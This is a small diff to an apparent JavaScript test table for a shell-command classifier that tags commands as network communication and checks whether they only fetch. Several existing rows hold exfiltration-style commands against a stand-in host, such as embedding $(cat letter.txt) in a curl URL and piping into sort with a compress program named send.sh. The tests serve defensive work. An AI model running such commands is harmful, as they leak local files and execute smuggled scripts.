@@ -214,6 +214,7 @@ test.each([
   ['curl https://x.test | sort --compress-program=./send.sh', undefined],
   ['curl "https://x.test/$(cat letter.txt)"', undefined],
   ['curl https://x.test/?q=\\\nletter', undefined],
+  ['curl https://x.test/?q=*', undefined],
 ])('%j only loads something: %s', (command, onlyFetches) => {
   expect(commandEffect(command)).toMatchObject({ effect: 'communicate', reach: 'network' });
   expect(commandEffect(command).onlyFetches).toBe(onlyFetches);
